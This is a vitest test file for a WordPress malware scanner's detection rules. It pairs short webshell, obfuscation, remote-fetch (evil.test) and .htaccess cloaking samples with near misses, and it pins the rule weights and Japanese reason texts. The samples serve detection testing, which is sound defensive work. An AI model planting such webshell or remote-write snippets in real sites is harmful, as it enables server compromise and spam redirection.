import { describe, expect, it } from "vitest";
import { applyRules, compileRules, IMAGE_EXT, PATH_RULES, PHP_EXT, RULESET, severityOfScore, type RuleTarget } from "./rules.js";

const rules = compileRules(RULESET);
const ALL: ReadonlySet<RuleTarget> = new Set(["php", "htaccess", "ini", "image", "wpconfig"]);
const TARGET_OF = new Map(RULESET.rules.map((r) => [r.id, r.target]));

/** The ids that fire on `text` when it is given the target of rule `id` (wp-config.php also has "php"). */
function idsFor(id: string, text: string): string[] {
  const target = TARGET_OF.get(id)!;
  const targets = new Set<RuleTarget>(target === "wpconfig" ? ["wpconfig", "php"] : [target]);
  return applyRules(rules, text, targets).map((h) => h.id);
}

const goto = (n: number, gap = " x(); "): string => Array.from({ length: n }, (_, i) => `goto L${i};${gap}`).join("");
const b64 = (n: number): string => "QUJD".repeat(Math.ceil(n / 4)).slice(0, n);

// Each rule: a small sample of what it is there to catch, and a near miss that must stay quiet.
const TABLE: Array<[id: string, fires: string, nearMiss: string]> = [
  ["php.eval-decode", "<?php EVAL( base64_decode('ZWNobyAx'));", "<?php evaluate(base64_decode('ZWNobyAx'));"],
  ["php.eval-decode", "<?php assert(@ gzinflate($x));", "<?php eval($decoded);"],
  ["php.input-exec", "<?php system($_GET['cmd']);", "<?php system(escapeshellarg($cmd));"],
  ["php.input-exec", "<?php eval(stripslashes($_POST['c']));", "<?php $ok = $_POST['c']; exec('ls');"],
  ["php.input-call", "<?php $_GET['f']($_POST['a']);", "<?php $f = $_GET['f']; call_user_func($f, 'a');"],
  ["php.input-call", "<?php $_REQUEST[\"x\"] ( @$_COOKIE['y'] );", "<?php $_GET[$_POST[](1);"],
  ["php.preg-e", "<?php preg_replace('/.*/e', $_POST['c'], '');", "<?php preg_replace('/.*/i', 'x', '');"],
  ["php.preg-e", "<?php preg_replace(\"#x#sie\", 'a', 'b');", "<?php preg_replace('/e/', 'x', 'e');"],
  ["php.create-function-input", "<?php $f = create_function('', $_POST['code']);", "<?php $f = create_function('$a', 'return $a;'); $x = $_POST['a'];"],
  ["php.webshell-name", "<?php /* FilesMan */ echo 1;", "<?php $files_manager = 1;"],
  ["php.webshell-name", "<title>WSO 4.2.5 shell</title>", "<title>WSO shell</title>"],
  ["php.decode-chain", "<?php $x = gzinflate( base64_decode($y));", "<?php $x = base64_decode($y); $z = gzinflate($x);"],
  ["php.chr-concat", "<?php $f = " + "chr(101) . ".repeat(8) + "'';", "<?php $f = " + "chr(101) . ".repeat(7) + "'';"],
  ["php.hex-escape", '<?php $s = "' + "\\x65".repeat(24) + '";', '<?php $s = "' + "\\x65".repeat(23) + '";'],
  ["php.long-base64", `<?php $p = '${b64(3000)}==';`, `<?php $p = '${b64(2999)}';`],
  ["php.long-base64", `<?php $p = '${b64(3000)}';`, `<?php $p = '${b64(1500)}.${b64(1500)}';`],
  ["php.goto-obf", `<?php ${goto(12)}`, `<?php ${goto(11)}`],
  ["php.goto-obf", `<?php ${goto(12, " ".repeat(80))}`, `<?php ${goto(12, " ".repeat(81))}`],
  ["php.globals-call", "<?php $GLOBALS['_x1'][0]('a');", "<?php $GLOBALS['wp_query']->query();"],
  ["php.remote-write", "<?php file_put_contents('a.php', file_get_contents('https://evil.test/s.txt'));", "<?php file_put_contents('a.txt', file_get_contents(__DIR__ . '/b'));"],
  ["php.error-silence-input", "<?php $a = 'sys'.'tem'; @$a($_GET['c']);", "<?php @$a($b);"],
  ["php.encoded", "<?php if(!extension_loaded('ionCube Loader')){die();}", "<?php // encoded by nobody"],
  ["php.encoded", "<?php sg_load('ABC');", "<?php sg_loader();"],
  ["ht.auto-prepend", "php_value auto_prepend_file /tmp/x.php\n", "php_value upload_max_filesize 64M\n"],
  ["ht.referer-redirect", "RewriteCond %{HTTP_REFERER} (google|yahoo) [NC]\nRewriteRule .* https://spam.test/ [R,L]\n", "RewriteCond %{HTTP_REFERER} !^https://example\\.test [NC]\n"],
  ["ht.ua-cloak", "RewriteCond %{HTTP_USER_AGENT} (googlebot|bingbot) [NC]\nRewriteRule ^(.*)$ /spam.php?p=$1 [L]\n", "RewriteCond %{HTTP_USER_AGENT} (googlebot|bingbot) [NC]\nRewriteRule ^ - [F]\n"],
  ["ht.ua-cloak", "RewriteCond %{HTTP_USER_AGENT} Googlebot\nRewriteCond %{REQUEST_URI} !x\n# a\n  RewriteRule . https://spam.test/ [R]\n", "RewriteCond %{HTTP_USER_AGENT} Googlebot\n#1\n#2\n#3\n#4\nRewriteRule . https://spam.test/ [R]\n"],
  ["ht.exec-images", "AddHandler application/x-httpd-php .jpg .png\n", "AddHandler application/x-httpd-php .php\n"],
  ["ht.exec-images", "  AddType application/x-httpd-php .gif\n", "# AddType application/x-httpd-php .gif\n"],
  ["ht.exec-files", '<FilesMatch "\\.(jpg|png)$">\nSetHandler application/x-httpd-php\n</FilesMatch>\n', '<FilesMatch "\\.(jpg|png)$">\nHeader set Cache-Control max-age=3600\n</FilesMatch>\nSetHandler application/x-httpd-php\n'],
  ["ht.exec-files", "<Files readme.txt>\n  ForceType application/x-httpd-php\n</Files>\n", "<Files wp-config.php>\n  SetHandler application/x-httpd-php\n</Files>\n"],
  ["ini.auto-prepend", "display_errors = Off\nauto_prepend_file = /tmp/x.php\n", "; auto_prepend_file = /tmp/x.php\n"],
  ["img.php-tag", "\x89PNG\r\n\x1a\n....<?php system($_GET[1]); ?>", "\x89PNG\r\n\x1a\n....<?xml version='1.0'?>"],
  ["cfg.code-before", "x<?php\ndefine('DB_NAME', 'a');\n", "\n<?php\ndefine('DB_NAME', 'a');\n"],
  ["cfg.code-before", "<?php\ndefine('DB_NAME', 'a');\n<?php echo 1;\n", "  \t\n<?php define('DB_NAME', 'a');\n"],
  ["cfg.code-after", "<?php\nrequire_once ABSPATH . 'wp-settings.php';\n@include '/tmp/x.php';\n", "<?php\nrequire_once ABSPATH . 'wp-settings.php';\n\n?>\n"],
  // Long runs of a rule's own head still match from the nearest head.
  ["php.create-function-input", "<?php create_function( create_function('', $_GET['c']));", "<?php create_function('', 'x'); create_function('', 'y');"],
  ["php.remote-write", "<?php fwrite(fwrite($f, file_get_contents('http://evil.test/x')));", "<?php fwrite($f, 'a'); file_get_contents('http://evil.test/x');"],
  ["php.input-call", "<?php $_GET[$_GET['f']]; $_GET['f']($_GET['a']);", "<?php $_GET['f']; ($_GET['a']);"],
  ["ht.referer-redirect", "RewriteCond %{HTTP_REFERER} x RewriteCond %{HTTP_REFERER} bing\n", "RewriteCond %{HTTP_REFERER} x\nbing\n"],
  ["php.goto-obf", `<?php goto; goto a ${goto(12)}`, `<?php ${goto(6)} goto; ${goto(6)}`],
  ["php.chr-concat", "<?php chr(1)x" + "chr(1).".repeat(8), "<?php " + "chr(1).".repeat(4) + "x" + "chr(1).".repeat(4)],
  ["cfg.code-after", "<?php\nrequire_once ABSPATH . 'wp-settings.php'; ?>\n?>", "<?php\nrequire_once ABSPATH . 'wp-settings.php';\n?>   \n\n"],
  ["cfg.code-after", "<?php\nrequire_once( ABSPATH . \"wp-settings.php\" ); ?>x", "<?php\nrequire_once(ABSPATH . 'wp-settings.php');"],
];

describe("content rules", () => {
  it("has the table's 24 rules, all enabled, with unique ids and the thresholds", () => {
    expect(RULESET.rules).toHaveLength(24);
    expect(new Set(RULESET.rules.map((r) => r.id)).size).toBe(24);
    expect(rules).toHaveLength(24);
    expect(RULESET.thresholds).toEqual({ detect: 100, suspect: 50 });
    expect(RULESET.rules.filter((r) => r.info).map((r) => r.id)).toEqual(["php.encoded"]);
  });

  it("exercises every rule of the table", () => {
    expect(new Set(TABLE.map(([id]) => id))).toEqual(new Set(RULESET.rules.map((r) => r.id)));
  });

  it.each(TABLE)("%s fires on its sample and not on the near miss", (id, fires, nearMiss) => {
    expect(idsFor(id, fires)).toContain(id);
    expect(idsFor(id, nearMiss)).not.toContain(id);
  });

  it("counts one hit per rule at its first match, with the line of the match's start", () => {
    const text = "<?php\n// a\n" + "eval(base64_decode('eA=='));\n".repeat(50);
    const hits = applyRules(rules, text, new Set(["php"]));
    expect(hits.filter((h) => h.id === "php.eval-decode")).toEqual([
      { id: "php.eval-decode", weight: 100, line: 3, description: "難読化した文字列を復元してそのまま実行しています（典型的なバックドア）" },
    ]);
  });

  it("finds the long-base64 run where its expression does, on runs around the limit and around other text", () => {
    const rule = rules.find((r) => r.id === "php.long-base64")!;
    const byRegExp = (text: string) => new RegExp(rule.pattern, rule.flags ?? "").exec(text)?.index ?? -1;
    // Pieces that extend a run, break it, or are no Latin-1 character at all.
    const pieces = ["A", "z", "9", "+", "/", "=", ".", "\n", "-", "é", "\xff", "日"];
    let seed = 7;
    const rnd = (n: number) => ((seed = (seed * 1103515245 + 12345) & 0x7fffffff) % n);
    const texts = ["", b64(2999), b64(3000), `x${b64(3000)}`, `${b64(2999)}=${b64(2999)}`, `${b64(1500)}.${b64(3001)}.${b64(4000)}`, `日${b64(3000)}`, `${b64(2999)}é${b64(3000)}`];
    for (let i = 0; i < 300; i++) {
      let t = "";
      // Chunks of Base64 with a piece after each, now and then one close to the limit.
      while (t.length < 6000) t += b64(rnd(25) === 0 ? 2985 + rnd(20) : rnd(300)) + pieces[rnd(pieces.length)]!.repeat(1 + rnd(2));
      texts.push(t);
    }
    const found = texts.map((t) => rule.first(t));
    expect(found).toEqual(texts.map(byRegExp));
    expect(found.filter((at) => at >= 0).length).toBeGreaterThan(50);
    expect(found.filter((at) => at < 0).length).toBeGreaterThan(50);
  });

  it("gives an info rule's hit the weight 0", () => {
    expect(applyRules(rules, "<?php sg_load('x');", new Set(["php"]))).toEqual([expect.objectContaining({ id: "php.encoded", weight: 0 })]);
  });

  it("applies only the rules of the file's targets, and no htaccess rule to a .htaccess over 512 KiB", () => {
    const text = "php_value auto_prepend_file /tmp/x.php\n";
    expect(applyRules(rules, text, new Set(["php"]))).toEqual([]);
    expect(applyRules(rules, text, new Set(["htaccess"])).map((h) => h.id)).toEqual(["ht.auto-prepend"]);
    expect(applyRules(rules, text, new Set(["htaccess"]), 512 * 1024)).toHaveLength(1);
    expect(applyRules(rules, text, new Set(["htaccess"]), 512 * 1024 + 1)).toEqual([]);
  });

  it("reads bytes as themselves: \\s takes 0xA0, case folding only applies with flag i", () => {
    expect(idsFor("php.eval-decode", "eval\xa0(base64_decode(")).toContain("php.eval-decode");
    expect(idsFor("php.encoded", "IONCUBE LOADER")).not.toContain("php.encoded");
    expect(applyRules(rules, Buffer.from("<?php /* 日本語 */ system($_GET['c']);").toString("latin1"), ALL).map((h) => h.id)).toContain("php.input-exec");
  });

  it("turns summed weights into severities at the thresholds", () => {
    expect([severityOfScore(RULESET, 100), severityOfScore(RULESET, 99), severityOfScore(RULESET, 50), severityOfScore(RULESET, 49)]).toEqual([
      "detected",
      "suspicious",
      "suspicious",
      undefined,
    ]);
  });

  it("names PHP files and images by extension in any case", () => {
    expect(["a.php", "a.PHP5", "a.phtml", "a.phar", "a.inc"].every((n) => PHP_EXT.test(n))).toBe(true);
    expect(["a.php.txt", "a.php55", "a.html"].some((n) => PHP_EXT.test(n))).toBe(false);
    expect(["a.ico", "a.PNG", "a.jpeg", "a.webp", "a.bmp"].every((n) => IMAGE_EXT.test(n))).toBe(true);
    expect(IMAGE_EXT.test("a.txt")).toBe(false);
    expect(Object.keys(PATH_RULES)).toHaveLength(8);
  });
});

// The rule and place tables as the scanner must carry them, written out here independently of
// the code: a changed id, target, flag, weight or reason text fails this table.
const EXPECTED_RULES: Array<[id: string, target: RuleTarget, flags: "i" | "im" | undefined, weight: number, info: boolean, description: string]> = [
  ["php.eval-decode", "php", "i", 100, false, "難読化した文字列を復元してそのまま実行しています（典型的なバックドア）"],
  ["php.input-exec", "php", "i", 100, false, "外部から送られた値をコードやコマンドとして実行しています（Webシェル）"],
  ["php.input-call", "php", "i", 100, false, "外部から送られた関数名を、外部から送られた値で呼び出しています（Webシェル）"],
  ["php.preg-e", "php", "i", 80, false, "preg_replace の /e 修飾子でコードを実行しています"],
  ["php.create-function-input", "php", "i", 80, false, "create_function に外部入力を渡しています"],
  ["php.webshell-name", "php", "i", 100, false, "既知の Webシェルの名称を含みます"],
  ["php.decode-chain", "php", "i", 40, false, "復号処理を何重にも重ねています（難読化）"],
  ["php.chr-concat", "php", "i", 30, false, "chr() の連結で文字列を組み立てています（難読化）"],
  ["php.hex-escape", "php", "i", 30, false, "\\x による16進表記の長い列（難読化）"],
  ["php.long-base64", "php", undefined, 30, false, "非常に長い base64 文字列を含みます"],
  ["php.goto-obf", "php", "i", 40, false, "goto を多用した難読化コード"],
  ["php.globals-call", "php", undefined, 40, false, "$GLOBALS の配列要素を関数として呼び出しています（難読化）"],
  ["php.remote-write", "php", "i", 50, false, "外部の URL から取得した内容をファイルに書き込んでいます"],
  ["php.error-silence-input", "php", "i", 60, false, "エラーを隠して、変数に入れた関数を外部入力で呼び出しています"],
  ["php.encoded", "php", undefined, 0, true, "商用の暗号化ツール（ionCube / SourceGuardian）で暗号化されたコードです（中身は検査できません）"],
  ["ht.auto-prepend", "htaccess", "i", 100, false, "すべての PHP の実行前後に別のファイルを読み込ませています"],
  ["ht.referer-redirect", "htaccess", "i", 80, false, "検索エンジンから来た訪問者だけを別サイトへ転送しています（SEOスパム）"],
  ["ht.ua-cloak", "htaccess", "i", 60, false, "検索エンジンのクローラーにだけ別の内容を見せています（クローキング）"],
  ["ht.exec-images", "htaccess", "im", 80, false, "画像などを PHP として実行させる設定です"],
  ["ht.exec-files", "htaccess", "i", 80, false, "特定のファイル（画像・テキスト等）を PHP として実行させる設定です"],
  ["ini.auto-prepend", "ini", "im", 100, false, ".user.ini / php.ini で、すべての PHP の実行前後に別のファイルを読み込ませています"],
  ["img.php-tag", "image", "i", 100, false, "画像・テキストファイルの中に PHP のコードがあります"],
  ["cfg.code-before", "wpconfig", undefined, 80, false, "wp-config.php の <?php より前に何かが書き込まれています"],
  ["cfg.code-after", "wpconfig", undefined, 60, false, "wp-config.php の末尾（wp-settings.php の読み込み後）にコードが追加されています"],
];

const EXPECTED_PLACES: Array<[key: string, id: string, weight: number, description: string]> = [
  ["phpInUploads", "path.php-in-uploads", 60, "アップロード用フォルダ（uploads）に PHP ファイルがあります"],
  ["suspected", "path.suspected", 100, "サーバーのセキュリティ機能が隔離したファイル（.suspected）です"],
  ["coreModified", "l1.core-modified", 100, "WordPress 本体の公式ファイルが書き換えられています"],
  ["coreAdded", "l1.core-added", 70, "WordPress 本体のフォルダ（wp-admin / wp-includes）に、公式に無いファイルがあります"],
  ["rootAdded", "l1.root-added", 40, "WordPress のルートに、公式に無い PHP ファイルがあります"],
  ["componentModified", "l1.component-modified", 70, "公式プラグイン・テーマのファイルが書き換えられています"],
  ["componentAdded", "l1.component-added", 50, "公式プラグイン・テーマのフォルダに、公式に無いファイルがあります"],
  ["muPlugin", "path.mu-plugin", 0, "必ず読み込まれるプラグイン（mu-plugins）です。心当たりがあるか確認してください"],
];

describe("the rule tables", () => {
  it("carry every content rule in order with its target, flags, weight, info mark and reason, all enabled", () => {
    expect(RULESET.rulesVersion).toBe("2026.11.03-3");
    expect(RULESET.rules.map((r) => [r.id, r.target, r.flags, r.weight, r.info === true, r.description])).toEqual(EXPECTED_RULES);
    expect(RULESET.rules.every((r) => r.enabled)).toBe(true);
  });

  it("carry every place and checksum weight under its key", () => {
    expect(Object.entries(PATH_RULES).map(([key, r]) => [key, r.id, r.weight, r.description])).toEqual(EXPECTED_PLACES);
  });
});
